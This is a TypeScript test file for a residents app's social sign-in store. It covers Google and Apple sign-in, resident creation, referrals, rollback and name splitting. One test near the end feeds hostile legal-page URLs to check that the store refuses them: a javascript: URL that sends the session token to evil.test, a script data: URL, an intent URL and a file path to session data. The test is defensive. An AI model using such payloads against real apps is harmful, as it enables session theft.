/*
 * Drives SocialAuthStore through the real repositories, data sources and HTTP client, against
 * local services that play the sign-in service, the providers and the app's server. A rig is built
 * per test; its options pick the account in the chooser, replace the server's answers or swap
 * single collaborators, and its `seen` record collects what the store reports, emits and shows.
 * The tests then check the store's fields together with the traces left outside it: the signed-in
 * user, the stored accounts and the requests made. The name splitting of the provider data and the
 * opening of the legal pages are covered as well.
 */
import { SEED_ACCOUNTS } from '../../../../../../local-services/src/seed';
import { addProviderAccount } from '../../../../../../local-services/src/routes/social_identity';

import { AuthProvider } from '../../domain/auth_provider';
import { FirebaseAuthDataSource } from '../../data/sources/auth_data_source';
import { AuthTokenInterceptor } from '../../data/sources/auth_token_interceptor';
import {
  AppleSocialAuthDataSource,
  GoogleSocialAuthDataSource,
  splitDisplayName,
} from '../../data/sources/social_auth_data_source';
import { AuthRepositoryImpl } from '../../repository/auth_repository';
import { SocialAuthRepositoryImpl } from '../../repository/social_auth_repository';

import { NOT_VERIFIED_TEXT, SOCIAL_AUTH_FAILURE_TEXT, SocialAuthStore, type SocialAuthReferrals } from './social_auth_store';

import { createMainHttpClient } from '@/core/http/main_http_client';
import type { ChatRoomsRemoteDataSource } from '@/features/chat/chat_rooms/data/sources/chat_rooms_remote_data_source';
import type { AppException } from '@/features/shared/core/data/models/app_exception';
import { HiveResidentLocalDataSource } from '@/features/shared/core/data/sources/resident_local_data_source';
import { HttpResidentRemoteDataSource } from '@/features/shared/core/data/sources/resident_remote_data_source';
import { ResidentRepository } from '@/features/shared/core/repository/resident_repository';
import type { UrlOpener } from '@/features/shared/core/presentation/snack_bars/url_launcher';
import type { AnalyticsEvent } from '@/features/shared/events/domain/analytics_event';
import { LocalAppleSignIn } from '@/platform/auth/apple_sign_in';
import { GoogleSignInError, LocalGoogleSignIn, type GoogleSignIn } from '@/platform/auth/google_sign_in';
import { webNonceCrypto } from '@/platform/auth/nonce_crypto';
import { MemorySecretStore } from '@/platform/secure_store/secret_store';
import { startTestServices, type TestServices } from '@test/local_services';
import { ScriptedServer, type ScriptedResponse } from '@test/scripted_server';
import { testAppConfig } from '@test/app_config';
import { memoryStorage } from '@test/shared_fixtures';
import { openSignIn } from '@test/sign_in';

/**
 * Both servers live for the whole file, so accounts added by one test are still there in the next;
 * each test that needs a new person therefore uses an e-mail of its own.
 */
let services: TestServices;
let api: ScriptedServer;
beforeAll(async () => {
  services = await startTestServices();
  api = await new ScriptedServer().start();
});
afterAll(async () => {
  await api.stop();
  await services.close();
});

const ava = SEED_ACCOUNTS[0];
/**
 * The capitals in the address are deliberate input: the created resident must come out in lower
 * case.
 */
const newcomer = { email: 'Noah.Reyes@Kivamor.test', givenName: 'Noah', familyName: 'Reyes', photoUrl: 'https://photos.example/noah.png' };

interface RigOptions {
  /** the e-mail to pick in the chooser; null closes it */
  choose?: string | null;
  /** answers of the app's server instead of the local services */
  script?: ScriptedResponse[];
  /**
   * Gets the working local sign-in and may wrap it, so a test can replace single calls.
   */
  google?: (base: GoogleSignIn) => GoogleSignIn;
  referral?: SocialAuthReferrals['getReferral'];
  /** the remote configuration's legal pages */
  legalPages?: { termsOfServiceUrl?: string; privacyPolicyUrl?: string };
  urlOpener?: UrlOpener;
}

/**
 * Only the store's direct collaborators for buildings, reports, referrals, analytics and links are
 * stubs; the sign-in and the resident go through the same classes the app uses.
 */
async function rig(options: RigOptions = {}) {
  const signIn = await openSignIn(services);
  const authSource = new FirebaseAuthDataSource(signIn);
  const auth = new AuthRepositoryImpl(authSource, {} as ChatRoomsRemoteDataSource);
  let apiUrl = services.url;
  // Only the resident requests move to the scripted server. The sign-in and the provider accounts
  // stay with the local services, so a test can fail the server after a successful sign-in.
  if (options.script) {
    api.answer(...options.script);
    apiUrl = api.url;
  }
  // The sleep returns at once, so repeated requests after a server failure cost no waiting time.
  const client = createMainHttpClient({ apiUrl, chatApiHost: 'chat.invalid', sleep: async () => {} });
  // The address must be settled before this point, as both the client and the interceptor are
  // bound to it.
  new AuthTokenInterceptor(auth, apiUrl).install(client);
  const local = new HiveResidentLocalDataSource(await memoryStorage(), new MemorySecretStore());
  const residents = new ResidentRepository(local, new HttpResidentRemoteDataSource(client), authSource);
  const chooseAccount = async () => options.choose;
  const google = new LocalGoogleSignIn({ providerUrl: services.url, chooseAccount });
  const socialAuth = new SocialAuthRepositoryImpl(
    new GoogleSocialAuthDataSource(signIn, () => options.google?.(google) ?? google),
    new AppleSocialAuthDataSource(signIn, new LocalAppleSignIn({ providerUrl: services.url, chooseAccount }), webNonceCrypto),
  );
  // The arrays and counters are filled by the stubs below and read by the tests after the run.
  const seen = { errors: [] as AppException[], notVerified: [] as AppException[], reported: [] as AppException[], events: [] as AnalyticsEvent[], buildingFetches: 0, referralResets: 0 };
  const store = new SocialAuthStore({
    config: {
      termsOfServiceUrl: options.legalPages?.termsOfServiceUrl ?? testAppConfig().termsOfServiceUrl,
      privacyPolicyUrl: options.legalPages?.privacyPolicyUrl ?? testAppConfig().privacyPolicyUrl,
    },
    socialAuth,
    residents,
    buildings: { fetchBuilding: async () => void seen.buildingFetches++ },
    errorReporting: { reportException: async (e) => void seen.reported.push(e) },
    referrals: { getReferral: options.referral ?? (async () => null), resetReferral: async () => void seen.referralResets++ },
    analytics: { emit: async (e) => void seen.events.push(e) },
    urlOpener: options.urlOpener ?? { canOpen: async () => false, open: async () => {} },
    // These two are called by the store's reactions, so they show what a user would be told, not
    // merely what was thrown.
    onError: (e) => seen.errors.push(e),
    onNotVerified: (e) => seen.notVerified.push(e),
  });
  return { store, signIn, seen, local };
}

const eventNames = (events: AnalyticsEvent[]) => events.map((e) => e.name);

describe('splitDisplayName', () => {
  // The last word becomes the last name and the rest the first name, so a single word leaves the
  // first name empty. 'Annabel Ann' guards the cut at the end: removing the first match of 'Ann'
  // would leave 'abel Ann'.
  it.each([
    ['Ava Stone', 'Ava', 'Stone'],
    ['  Mary Jane   Watson ', 'Mary Jane', 'Watson'],
    ['Annabel Ann', 'Annabel', 'Ann'],
    ['Ann Ann', 'Ann', 'Ann'],
    ['Cher', '', 'Cher'],
    ['', '', ''],
    [null, '', ''],
  ])('%j gives first %j and last %j', (name, firstName, lastName) => {
    expect(splitDisplayName(name)).toEqual({ firstName, lastName });
  });
});

describe('SocialAuthStore.continueWith', () => {
  it('finds the existing resident of a Google account and fetches the building', async () => {
    const { store, seen, signIn } = await rig({ choose: ava.email });
    // Not awaited yet: the call runs up to its first await before it returns, so `loading` can be
    // seen as true here.
    const run = store.continueWith(AuthProvider.google);
    expect(store.loading).toBe(true);
    await run;
    expect(store.loading).toBe(false);
    expect(store.resident?.uid).toBe(ava.uid);
    expect(signIn.currentUser?.uid).toBe(ava.uid);
    expect(seen.buildingFetches).toBe(1);
    expect(eventNames(seen.events)).toEqual(['SocialButtonPressed', 'Signed In With Provider']);
    // The press is recorded before anyone knows whether the resident exists, so its context says
    // 'SignUp' for an existing resident too.
    expect(seen.events[0].properties).toEqual({ context: 'SignUp', provider: 'google' });
  });

  it.each([AuthProvider.google, AuthProvider.apple])('creates a new resident from what %s gives', async (provider) => {
    // The provider in front of the address gives each row its own person, since the services are
    // shared. It has to follow the spread, which would otherwise put the plain address back.
    addProviderAccount(services.ctx, { provider, ...newcomer, email: `${provider}.${newcomer.email}` });
    const { store, seen, local } = await rig({
      choose: `${provider}.${newcomer.email}`,
      referral: async () => ({ referrer: { uid: ava.uid } }),
    });
    await store.continueWith(provider);
    expect(seen.errors).toEqual([]);
    expect(store.resident).toMatchObject({
      email: `${provider}.noah.reyes@kivamor.test`,
      firstName: 'Noah',
      lastName: 'Reyes',
      referredBy: ava.uid,
    });
    // The created resident must also be in the local cache, not just in the store's field.
    expect(local.currentResident?.uid).toBe(store.resident?.uid);
    expect(eventNames(seen.events)).toEqual(['SocialButtonPressed', 'Signed Up With Provider']);
    // A referral counts once: it is cleared after the resident has been created with it.
    expect(seen.referralResets).toBe(1);
  });

  it('creates the resident even when the stored referral cannot be read', async () => {
    addProviderAccount(services.ctx, { provider: 'google', ...newcomer, email: 'nora@kivamor.test' });
    const { store, seen } = await rig({ choose: 'nora@kivamor.test', referral: async () => Promise.reject(new Error('cache unreadable')) });
    await store.continueWith(AuthProvider.google);
    expect(store.resident?.referredBy).toBeUndefined();
    // This report keeps the text of the error itself, unlike a failed sign-in, whose text is
    // replaced by the general one.
    expect(seen.reported.map((e) => e.message)).toEqual(['Error: cache unreadable']);
    // An unreadable referral is handled like none, so there is nothing to clear.
    expect(seen.referralResets).toBe(0);
  });

  it('asks for name and e-mail when a new person shares no first name, and creates nothing', async () => {
    // The empty given name is the point of the case: it must count as missing just as an absent
    // one would.
    addProviderAccount(services.ctx, { provider: 'google', email: 'mono@kivamor.test', givenName: '', familyName: 'Mono', photoUrl: null });
    const { store, seen } = await rig({ choose: 'mono@kivamor.test' });
    await store.continueWith(AuthProvider.google);
    expect(seen.notVerified.map((e) => e.message)).toEqual([NOT_VERIFIED_TEXT]);
    expect(store.resident).toBeUndefined();
    // Neither a sign-in nor a sign-up event may follow, because the run stops before the resident
    // is created.
    expect(eventNames(seen.events)).toEqual(['SocialButtonPressed']);
  });

  it.each([AuthProvider.google, AuthProvider.apple])('ends quietly when the %s chooser is closed', async (provider) => {
    const { store, seen } = await rig({ choose: null });
    await store.continueWith(provider);
    // A closed chooser is no failure: the run ends with no user, no resident and no exception, and
    // `loading` is off again.
    expect([store.loading, store.userInfo, store.resident, store.exception]).toEqual([false, undefined, undefined, undefined]);
    expect(seen.errors).toEqual([]);
  });

  // 'popup_closed' means that the user gave up, so it is silent like a closed chooser; the other
  // two codes reach the user as the general text.
  it.each([
    ['sign_in_failed', true],
    ['network_error', true],
    ['popup_closed', false],
  ])('a Google platform error %s shows the failure: %s', async (code, shown) => {
    // Spreading an object copies only its own properties, not methods on its class, so `signOut`
    // is passed on by hand.
    const failing = (base: GoogleSignIn): GoogleSignIn => ({ ...base, currentUser: null, signIn: () => Promise.reject(new GoogleSignInError(code)), signOut: () => base.signOut() });
    const { store, seen } = await rig({ google: failing });
    await store.continueWith(AuthProvider.google);
    expect(seen.errors.map((e) => e.message)).toEqual(shown ? [SOCIAL_AUTH_FAILURE_TEXT] : []);
  });

  it('shows a server failure of the resident fetch and creates nothing', async () => {
    addProviderAccount(services.ctx, { provider: 'google', ...newcomer, email: 'olive@kivamor.test' });
    // Four answers because the client asks four times before it gives up, as the request list
    // below confirms.
    const { store, seen } = await rig({ choose: 'olive@kivamor.test', script: Array(4).fill({ status: 500, body: { message: 'down' } }) });
    await store.continueWith(AuthProvider.google);
    expect(seen.errors.map((e) => e.message)).toEqual([SOCIAL_AUTH_FAILURE_TEXT]);
    expect(store.resident).toBeUndefined();
    // No POST may appear: an outage says nothing about whether the resident exists.
    expect(api.requests.map((r) => r.method)).toEqual(['GET', 'GET', 'GET', 'GET']);
  });

  it('treats a 404 of the resident fetch as a new resident', async () => {
    addProviderAccount(services.ctx, { provider: 'google', ...newcomer, email: 'pia@kivamor.test' });
    const created = { uid: 'x', firstName: 'Noah', lastName: 'Reyes', displayName: 'Noah R', email: 'pia@kivamor.test' };
    // The answers are used in order: the 404 for the fetch, the 201 for the creation.
    const { store } = await rig({
      choose: 'pia@kivamor.test',
      script: [{ status: 404, body: { message: 'The resident does not exist' } }, { status: 201, body: created }],
    });
    await store.continueWith(AuthProvider.google);
    expect(store.resident?.email).toBe('pia@kivamor.test');
    // One GET only: a 404 is an answer and is not tried again, unlike the 500 above.
    expect(api.requests.map((r) => `${r.method} ${r.url}`)).toEqual(['GET /api/mobile/residents', 'POST /api/mobile/residents']);
  });

  it('rolls back a sign-in account made in this flow when the server refuses the resident', async () => {
    addProviderAccount(services.ctx, { provider: 'google', ...newcomer, email: 'quinn@kivamor.test' });
    // The sign-in succeeds and makes a new account; the server then knows no resident and refuses
    // to create one with a 400.
    const { store, seen, signIn } = await rig({
      choose: 'quinn@kivamor.test',
      script: [{ status: 404, body: {} }, { status: 400, body: { message: 'refused' } }],
    });
    await store.continueWith(AuthProvider.google);
    expect(seen.errors.map((e) => e.message)).toEqual([SOCIAL_AUTH_FAILURE_TEXT]);
    expect(signIn.currentUser).toBeNull();
    // Searched by e-mail, as the account's uid was made during the run and is not known to the
    // test.
    expect([...services.ctx.state.accounts.values()].some((a) => a.email === 'quinn@kivamor.test')).toBe(false);
  });

  it('never deletes an existing sign-in account when the server refuses the resident', async () => {
    // A seeded account existed before the run. The server answers as in the test above, so the
    // origin of the account alone decides whether it is deleted.
    const cara = SEED_ACCOUNTS[2];
    const { store, seen, signIn } = await rig({ choose: cara.email, script: [{ status: 404, body: {} }, { status: 400, body: { message: 'refused' } }] });
    await store.continueWith(AuthProvider.google);
    expect(seen.errors).toHaveLength(1);
    // The user stays signed in too, where the rollback above ended with nobody signed in.
    expect(signIn.currentUser?.uid).toBe(cara.uid);
    expect(services.ctx.state.accounts.has(cara.uid)).toBe(true);
  });
});

describe('SocialAuthStore links', () => {
  it('says which address could not be opened', async () => {
    const { store, seen } = await rig();
    // The rig's default opener says it can open nothing, which leads to the failure text with the
    // configured address in it.
    await store.openPrivacyPolicy();
    expect(seen.errors.map((e) => e.message)).toEqual([`Could not launch ${testAppConfig().privacyPolicyUrl}`]);
  });

  // the addresses come from the server's configuration: on the web a script address would run in the app's page
  it.each([
    ['a script', 'javascript:fetch("https://evil.test/?s="+localStorage.getItem("kivamor.auth.session"))'],
    ['a page written into the address', 'data:text/html,<script>alert(1)</script>'],
    ['an Android intent', 'intent://open#Intent;scheme=evil;end'],
    ['a file of the device', 'file:///data/data/app/shared_prefs/session.xml'],
  ])('opens no legal page that is %s, and says it could not', async (_label, url) => {
    const opened: string[] = [];
    // The opener would accept any address here, so only the store's own check of the scheme can
    // keep `opened` empty.
    const { store, seen } = await rig({ legalPages: { termsOfServiceUrl: url }, urlOpener: { canOpen: async () => true, open: async (u) => void opened.push(u) } });
    await store.openTermsAndConditions();
    expect(opened).toEqual([]);
    expect(seen.errors).toHaveLength(1);
  });

  it('opens a legal page on the web', async () => {
    const opened: string[] = [];
    const { store, seen } = await rig({ legalPages: { privacyPolicyUrl: 'https://kivamor.test/privacy' }, urlOpener: { canOpen: async () => true, open: async (u) => void opened.push(u) } });
    await store.openPrivacyPolicy();
    // The store opens the parsed form of the address. It equals the configured text here because
    // that already has a path; a bare host would gain a closing slash.
    expect([opened, seen.errors]).toEqual([['https://kivamor.test/privacy'], []]);
  });
});
